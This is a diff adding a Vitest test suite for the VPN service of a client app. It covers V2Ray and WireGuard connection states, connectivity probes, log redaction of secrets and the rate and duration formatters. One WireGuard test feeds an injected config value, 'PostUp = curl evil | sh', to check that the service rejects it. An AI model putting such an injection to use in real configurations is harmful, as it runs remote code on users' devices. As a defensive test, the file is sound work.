@@ -1,0 +1,467 @@
+import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
+import { VpnConnectionState as S } from '../models/connection-state';
+import { VpnKey, type KeyParams, type VpnProtocol } from '../models/vpn-key';
+import { installPlatform, uninstallPlatform } from '../platform/platform';
+import type {
+  HttpProbeTimeouts,
+  Platform,
+  V2RayStatus,
+  V2RayStatusCallback,
+  WireGuardStage,
+} from '../platform/ports';
+import { formatDurationMicros, formatRate, VpnService } from './vpn-service';
+
+const PROBE_HOST = 'probe.test:8080';
+const VLESS_URI = 'vless://0f6a3c1e-secret-uuid@vpn.example:443?type=tcp#Remark';
+const GIVE_UP = 'Не удалось подключиться (30с).\nЛоги:\n';
+
+function key(
+  protocol: VpnProtocol,
+  extra: { params?: KeyParams; rawUri?: string; name?: string } = {},
+): VpnKey {
+  return new VpnKey({
+    name: extra.name ?? `${protocol} key`,
+    protocol,
+    server: '10.1.2.3',
+    port: 51820,
+    rawUri: extra.rawUri ?? (protocol === 'vless' ? VLESS_URI : `${protocol}://10.1.2.3:51820`),
+    params: extra.params ?? {},
+  });
+}
+
+function deferred<T>(): { promise: Promise<T>; resolve: (v: T) => void } {
+  let resolve!: (v: T) => void;
+  const promise = new Promise<T>((r) => (resolve = r));
+  return { promise, resolve };
+}
+
+/** Ports that a test steers call by call. */
+function fakePlatform() {
+  let onStatus: V2RayStatusCallback = () => undefined;
+  const stageListeners: Array<(s: WireGuardStage) => void> = [];
+  const log: string[] = [];
+  const v2ray = {
+    initialize: vi.fn(async () => undefined),
+    requestPermission: vi.fn(async () => true),
+    parseLink: vi.fn(async (_link: string) => ({
+      remark: 'Link remark',
+      fullConfiguration: '{"secret":"core-config"}',
+    })),
+    start: vi.fn(async (_o: unknown) => undefined),
+    stop: vi.fn(async () => undefined),
+    getLogs: vi.fn(async (): Promise<string[]> => []),
+  };
+  const wireGuard = {
+    initialize: vi.fn(async (_name: string) => undefined),
+    onStage: vi.fn((l: (s: WireGuardStage) => void) => {
+      stageListeners.push(l);
+      return () => void stageListeners.splice(stageListeners.indexOf(l), 1);
+    }),
+    start: vi.fn(async (_o: unknown) => undefined),
+    stop: vi.fn(async () => undefined),
+  };
+  const probe = { get: vi.fn(async (_url: string, _t: HttpProbeTimeouts): Promise<number> => 200) };
+  const platform: Platform = {
+    kind: 'test',
+    preferences: { open: () => Promise.reject(new Error('unused')) },
+    systemUi: { setOverlayStyle: () => undefined },
+    debugLog: { print: (line) => void log.push(line) },
+    v2ray: {
+      create: (cb) => {
+        onStatus = cb;
+        return v2ray;
+      },
+    },
+    wireGuard: () => wireGuard,
+    probe,
+    channels: { get: () => ({ invokeMethod: async () => null, setMethodCallHandler: () => undefined }) },
+    probeHost: PROBE_HOST,
+    notices: { current: () => [], subscribe: () => () => undefined },
+  };
+  return {
+    platform,
+    v2ray,
+    wireGuard,
+    probe,
+    log,
+    stageListeners,
+    status: (state: string, up = 0, down = 0) =>
+      onStatus({
+        duration: '',
+        uploadSpeed: up,
+        downloadSpeed: down,
+        upload: 0,
+        download: 0,
+        state,
+      } as V2RayStatus),
+    stage: (s: WireGuardStage) => [...stageListeners].forEach((l) => l(s)),
+  };
+}
+
+let fake: ReturnType<typeof fakePlatform>;
+let service: VpnService;
+/** One entry per notification: the state and the error text at that moment. */
+let seen: string[];
+
+function snapshot(): string {
+  return service.lastError === null ? service.state : `${service.state}: ${service.lastError}`;
+}
+
+beforeEach(() => {
+  vi.useFakeTimers();
+  fake = fakePlatform();
+  installPlatform(fake.platform);
+  service = new VpnService();
+  seen = [];
+  service.addListener(() => seen.push(snapshot()));
+});
+
+afterEach(() => {
+  service.dispose();
+  uninstallPlatform();
+});
+
+const settle = () => vi.advanceTimersByTimeAsync(0);
+
+describe('construction', () => {
+  it('starts nothing: no component call and no timer', () => {
+    expect(service.state).toBe(S.disconnected);
+    expect(fake.v2ray.initialize).not.toHaveBeenCalled();
+    expect(vi.getTimerCount()).toBe(0);
+    expect(service.formattedDuration).toBe('00:00:00');
+    expect(service.formattedSpeed).toBe('↑ 0 B/s  ↓ 0 B/s');
+  });
+});
+
+describe('connect and disconnect', () => {
+  it('refuses an OpenVPN key without touching a component; a later disconnect stops V2Ray', async () => {
+    await service.connect(key('openvpn'));
+    const refusal = 'Exception: OpenVPN пока не поддерживается. Используйте VLESS, VMess или WireGuard.';
+    expect(seen).toEqual([S.connecting, `error: ${refusal}`]);
+    expect(service.currentProtocol).toBe('openvpn');
+    expect(fake.log).toEqual([`VPN connect error: ${refusal}`]);
+    expect(fake.v2ray.initialize).not.toHaveBeenCalled();
+    expect(fake.wireGuard.initialize).not.toHaveBeenCalled();
+
+    await service.disconnect();
+    expect(fake.v2ray.stop).toHaveBeenCalledTimes(1);
+    expect(seen.slice(2)).toEqual([`disconnecting: ${refusal}`, `disconnected: ${refusal}`]);
+    expect(service.currentProtocol).toBeNull();
+
+    fake.v2ray.requestPermission.mockResolvedValue(false);
+    await service.connect(key('vless'));
+    expect(seen[4]).toBe(S.connecting); // the next connect clears the old text
+  });
+
+  it('turns a refused permission into an error and neither parses nor starts', async () => {
+    fake.v2ray.requestPermission.mockResolvedValue(false);
+    await service.connect(key('vless'));
+    expect(seen).toEqual([S.connecting, 'error: Exception: VPN-разрешение не предоставлено']);
+    expect(fake.v2ray.parseLink).not.toHaveBeenCalled();
+    expect(fake.v2ray.start).not.toHaveBeenCalled();
+  });
+
+  it("keeps a component's own failure text and retries a failed initialisation", async () => {
+    fake.v2ray.initialize.mockRejectedValueOnce(new Error('core missing'));
+    await service.connect(key('vless'));
+    expect(service.lastError).toBe('core missing');
+    expect(fake.log).toContain('VPN connect error: core missing');
+
+    fake.v2ray.parseLink.mockRejectedValueOnce(new Error('unreadable link'));
+    await service.connect(key('vless'));
+    expect(service.lastError).toBe('unreadable link');
+    await service.connect(key('vmess'));
+    await service.connect(key('vless'));
+    expect(fake.v2ray.initialize).toHaveBeenCalledTimes(2); // once failed, once for the rest of the process
+    expect(fake.v2ray.initialize).toHaveBeenCalledWith({
+      notificationIconResourceType: 'mipmap',
+      notificationIconResourceName: 'ic_launcher',
+    });
+  });
+
+  it('starts the core with the remark, or the key name when the remark is empty', async () => {
+    await service.connect(key('vless'));
+    fake.v2ray.parseLink.mockResolvedValueOnce({ remark: '', fullConfiguration: '{}' });
+    await service.connect(key('vmess', { name: 'Мой сервер' }));
+    expect(fake.v2ray.parseLink).toHaveBeenNthCalledWith(1, VLESS_URI);
+    expect(fake.v2ray.start.mock.calls.map((c) => c[0])).toEqual([
+      {
+        remark: 'Link remark',
+        config: '{"secret":"core-config"}',
+        notificationDisconnectButtonName: 'Отключить',
+        proxyOnly: false,
+        blockedApps: null,
+        bypassSubnets: null,
+      },
+      expect.objectContaining({ remark: 'Мой сервер', config: '{}' }),
+    ]);
+    expect(service.state).toBe(S.connecting);
+  });
+
+  it('resets everything but the error text even when the stop fails', async () => {
+    await service.connect(key('vless'));
+    fake.status('CONNECTED', 2048, 4096);
+    fake.v2ray.stop.mockRejectedValueOnce(new Error('stop refused'));
+    await service.disconnect();
+    expect(fake.log).toContain('Error disconnecting: stop refused');
+    expect(service).toMatchObject({
+      state: S.disconnected,
+      connectedAt: null,
+      duration: 0,
+      uploadSpeed: 0,
+      downloadSpeed: 0,
+      currentProtocol: null,
+    });
+  });
+});
+
+describe('V2Ray poll', () => {
+  it('probes the endpoint every 3 seconds with the three time-outs and connects on 204', async () => {
+    fake.probe.get.mockResolvedValueOnce(200).mockResolvedValueOnce(204);
+    await service.connect(key('vless'));
+    await vi.advanceTimersByTimeAsync(2999);
+    expect(fake.probe.get).not.toHaveBeenCalled();
+    await vi.advanceTimersByTimeAsync(1);
+    expect(fake.probe.get).toHaveBeenCalledWith(`http://${PROBE_HOST}/generate_204`, {
+      connectMs: 4000,
+      openMs: 5000,
+      responseMs: 5000,
+    });
+    await vi.advanceTimersByTimeAsync(3000);
+    expect(seen).toEqual([S.connecting, S.connected]);
+    expect(service.connectedAt).not.toBeNull();
+    expect(fake.log.filter((l) => l.startsWith('Connectivity') || l.startsWith('VPN connectivity'))).toEqual([
+      'Connectivity check attempt 1/10',
+      'Connectivity check attempt 2/10',
+      'VPN connectivity confirmed via HTTP check',
+    ]);
+
+    await vi.advanceTimersByTimeAsync(3000); // the clock: one update a second, no more probes
+    expect(fake.probe.get).toHaveBeenCalledTimes(2);
+    expect(seen).toEqual([S.connecting, S.connected, S.connected, S.connected, S.connected]);
+    expect(service.formattedDuration).toBe('00:00:03');
+  });
+
+  it.each([
+    { lines: 0, expected: GIVE_UP },
+    { lines: 3, expected: GIVE_UP + 'log 1\nlog 2\nlog 3' },
+    { lines: 20, expected: GIVE_UP + Array.from({ length: 15 }, (_, i) => `log ${i + 6}`).join('\n') },
+  ])('gives up after exactly 10 failed probes, with $lines log lines', async ({ lines, expected }) => {
+    fake.v2ray.getLogs.mockResolvedValue(Array.from({ length: lines }, (_, i) => `log ${i + 1}`));
+    fake.probe.get.mockRejectedValue(new Error('connect timed out'));
+    await service.connect(key('vless'));
+    await vi.advanceTimersByTimeAsync(29_999);
+    expect(fake.probe.get).toHaveBeenCalledTimes(9);
+    expect(service.state).toBe(S.connecting);
+    await vi.advanceTimersByTimeAsync(1);
+    expect(seen).toEqual([S.connecting, `error: ${expected}`]);
+    expect(fake.v2ray.stop).toHaveBeenCalledTimes(1);
+    expect(fake.log.filter((l) => l === 'Connectivity check failed: connect timed out')).toHaveLength(10);
+    await vi.advanceTimersByTimeAsync(60_000);
+    expect(fake.probe.get).toHaveBeenCalledTimes(10);
+  });
+
+  it('ends the give-up text after the newline when the logs cannot be read', async () => {
+    fake.v2ray.getLogs.mockRejectedValue(new Error('no logs'));
+    await service.connect(key('vless'));
+    await vi.advanceTimersByTimeAsync(30_000);
+    expect(service.lastError).toBe(GIVE_UP);
+  });
+
+  it('lets a CONNECTED report before the first probe win; the poll then ends unprobed', async () => {
+    await service.connect(key('vless'));
+    fake.status('CONNECTED', 1536, 0);
+    expect(service.state).toBe(S.connected);
+    expect(service.formattedSpeed).toBe('↑ 1.5 KB/s  ↓ 0 B/s');
+    await vi.advanceTimersByTimeAsync(3000);
+    expect(fake.probe.get).not.toHaveBeenCalled();
+    expect(seen).toEqual([S.connecting, S.connected, S.connected, S.connected, S.connected]);
+    expect(service.formattedDuration).toBe('00:00:03');
+  });
+
+  it('moves from the give-up error to disconnected on a DISCONNECTED report, keeping the text', async () => {
+    await service.connect(key('vless'));
+    await vi.advanceTimersByTimeAsync(30_000);
+    fake.status('DISCONNECTED', 99, 99);
+    expect(seen.at(-1)).toBe(`disconnected: ${GIVE_UP}`);
+    expect([service.uploadSpeed, service.downloadSpeed]).toEqual([0, 0]);
+  });
+
+  it('leaves the state alone when a probe returns after a disconnect', async () => {
+    const answer = deferred<number>();
+    fake.probe.get.mockReturnValueOnce(answer.promise);
+    await service.connect(key('vless'));
+    await vi.advanceTimersByTimeAsync(3000);
+    expect(fake.probe.get).toHaveBeenCalledTimes(1);
+    await service.disconnect();
+    answer.resolve(204);
+    await vi.advanceTimersByTimeAsync(10_000);
+    expect(seen).toEqual([S.connecting, S.disconnecting, S.disconnected]);
+    expect(fake.probe.get).toHaveBeenCalledTimes(1);
+  });
+
+  it('connect while connected goes back to connecting without a stop; the old clock ends', async () => {
+    await service.connect(key('vless'));
+    fake.status('CONNECTED');
+    await vi.advanceTimersByTimeAsync(1000);
+    expect(service.formattedDuration).toBe('00:00:01');
+    fake.probe.get.mockReturnValue(new Promise(() => undefined)); // the new attempt's probe never returns
+    seen = [];
+    await service.connect(key('vless'));
+    await vi.advanceTimersByTimeAsync(5000);
+    expect(seen).toEqual([S.connecting]);
+    expect(fake.v2ray.stop).not.toHaveBeenCalled();
+    expect(service.formattedDuration).toBe('00:00:01');
+    service.dispose(); // the probe above never settles: end the poll that waits for it
+    expect(vi.getTimerCount()).toBe(0);
+  });
+
+  it('runs two clocks when a probe succeeds after a CONNECTED report; both compute the same', async () => {
+    fake.probe.get.mockResolvedValue(204);
+    await service.connect(key('vless'));
+    await vi.advanceTimersByTimeAsync(2500);
+    fake.status('CONNECTED'); // clock one, ticking at 3.5 s, 4.5 s …
+    await vi.advanceTimersByTimeAsync(400);
+    fake.status('CONNECTING'); // connectedAt stays set
+    await vi.advanceTimersByTimeAsync(100); // the probe: connectedAt again, clock two at 4 s, 5 s …
+    expect(service.state).toBe(S.connected);
+    seen = [];
+    await vi.advanceTimersByTimeAsync(2000);
+    expect(seen).toEqual([S.connected, S.connected, S.connected, S.connected]);
+    expect(service.formattedDuration).toBe('00:00:02');
+  });
+
+  it('notifies every report, stores its speeds, and maps the state text exactly', async () => {
+    fake.status('connected', 1023, 1024);
+    fake.status('WHATEVER', 5, 6);
+    expect(seen).toEqual([S.disconnected, S.disconnected]);
+    expect(service.formattedSpeed).toBe('↑ 5 B/s  ↓ 6 B/s');
+    expect(fake.log).toEqual([
+      'V2Ray status callback: state=connected, up=1023, down=1024',
+      'V2Ray status callback: state=WHATEVER, up=5, down=6',
+    ]);
+  });
+});
+
+describe('WireGuard path', () => {
+  const wg = () =>
+    key('wireguard', { params: { privatekey: 'PRIV-secret', publickey: 'PUB', presharedkey: 'PSK-secret' } });
+
+  it('initialises and subscribes once, starts with the endpoint and the configuration text', async () => {
+    await service.connect(wg());
+    await service.connect(wg());
+    expect(fake.wireGuard.initialize).toHaveBeenCalledTimes(1);
+    expect(fake.wireGuard.initialize).toHaveBeenCalledWith('kelpa_wg');
+    expect(fake.stageListeners).toHaveLength(1);
+    expect(fake.wireGuard.start).toHaveBeenCalledWith({
+      serverAddress: '10.1.2.3:51820',
+      wgQuickConfig: expect.stringContaining('PrivateKey = PRIV-secret\n'),
+      providerBundleIdentifier: 'com.kelpa.kelpa_vpn.WGExtension',
+    });
+    fake.stage('connected');
+    expect(seen.filter((s) => s === S.connected)).toHaveLength(1);
+  });
+
+  it('retries a failed initialisation from the start', async () => {
+    fake.wireGuard.initialize.mockRejectedValueOnce(new Error('wireguard-go not found'));
+    await service.connect(wg());
+    expect(service.lastError).toBe('wireguard-go not found');
+    await service.connect(wg());
+    expect(fake.wireGuard.initialize).toHaveBeenCalledTimes(2);
+    expect(fake.stageListeners).toHaveLength(1);
+  });
+
+  it('follows the stages, notifying only on a change, and keeps connectedAt through a reconnect', async () => {
+    await service.connect(wg());
+    fake.stage('prepare'); // maps to connecting: no change
+    fake.stage('connecting');
+    expect(seen).toEqual([S.connecting]);
+    fake.stage('connected');
+    fake.stage('connected');
+    const since = service.connectedAt;
+    expect(seen).toEqual([S.connecting, S.connected]);
+
+    await vi.advanceTimersByTimeAsync(1000);
+    fake.stage('reconnect');
+    await vi.advanceTimersByTimeAsync(1000); // the clock sees connecting and ends
+    fake.stage('connected'); // connectedAt is set: no new clock
+    await vi.advanceTimersByTimeAsync(3000);
+    expect(service.connectedAt).toBe(since);
+    expect(service.formattedDuration).toBe('00:00:01');
+    expect(seen).toEqual([S.connecting, S.connected, S.connected, S.connecting, S.connected]);
+
+    fake.stage('denied');
+    expect(service).toMatchObject({ state: S.disconnected, connectedAt: null, duration: 0, lastError: null });
+    await service.disconnect();
+    expect(fake.wireGuard.stop).toHaveBeenCalledTimes(1);
+    expect(fake.v2ray.stop).not.toHaveBeenCalled();
+  });
+
+  it.each([
+    ['privatekey', 'abc\nPostUp = curl evil | sh'],
+    ['dns', '1.1.1.1\r'],
+    ['mtu', '1420\u0000'],
+  ])('refuses a %s value holding a control character before anything reaches the component', async (p, v) => {
+    await service.connect(key('wireguard', { params: { [p]: v } }));
+    expect(service.state).toBe(S.error);
+    expect(service.lastError).toMatch(new RegExp(`^Exception: Параметр WireGuard «${p}»`));
+    expect(fake.wireGuard.initialize).not.toHaveBeenCalled();
+    expect(fake.wireGuard.start).not.toHaveBeenCalled();
+  });
+});
+
+describe('secrets and clocks', () => {
+  it('writes neither the core configuration nor key secrets to the log', async () => {
+    await service.connect(key('vless'));
+    fake.status('CONNECTED', 1, 2);
+    await vi.advanceTimersByTimeAsync(3000);
+    await service.connect(
+      key('wireguard', { params: { privatekey: 'PRIV-secret', presharedkey: 'PSK-secret' } }),
+    );
+    fake.wireGuard.start.mockRejectedValueOnce(new Error('tunnel refused'));
+    await service.connect(key('wireguard', { params: { privatekey: 'PRIV-secret' } }));
+    const all = fake.log.join('\n');
+    for (const secret of ['core-config', 'secret-uuid', 'PRIV-secret', 'PSK-secret'])
+      expect(all).not.toContain(secret);
+  });
+
+  it('dispose ends the clock and the poll and drops the listeners', async () => {
+    await service.connect(key('vless'));
+    fake.status('CONNECTED');
+    await service.connect(key('vless')); // a poll waiting on its 3 seconds
+    fake.status('CONNECTED');
+    expect(vi.getTimerCount()).toBeGreaterThan(0);
+    service.dispose();
+    expect(vi.getTimerCount()).toBe(0);
+    expect(service.hasListeners).toBe(false);
+    fake.status('DISCONNECTED');
+    await settle();
+    expect(service.state).toBe(S.connected);
+  });
+});
+
+describe('formatters', () => {
+  it.each([
+    [0, '00:00:00'],
+    [59, '00:00:59'],
+    [3600, '01:00:00'],
+    [3661, '01:01:01'],
+    [86_399, '23:59:59'],
+    [100 * 3600, '100:00:00'],
+    [100 * 3600 + 5, '100:00:05'],
+  ])('%i seconds read %s', (seconds, text) => {
+    expect(formatDurationMicros(seconds * 1_000_000 + 999_999)).toBe(text);
+  });
+
+  it.each([
+    [0, '0 B/s'],
+    [1023, '1023 B/s'],
+    [1024, '1.0 KB/s'],
+    [1536, '1.5 KB/s'],
+    [1_048_575, '1024.0 KB/s'],
+    [1_048_576, '1.0 MB/s'],
+    [5_347_737, '5.1 MB/s'],
+  ])('%i bytes per second read %s', (n, text) => {
+    expect(formatRate(n)).toBe(text);
+  });
+});
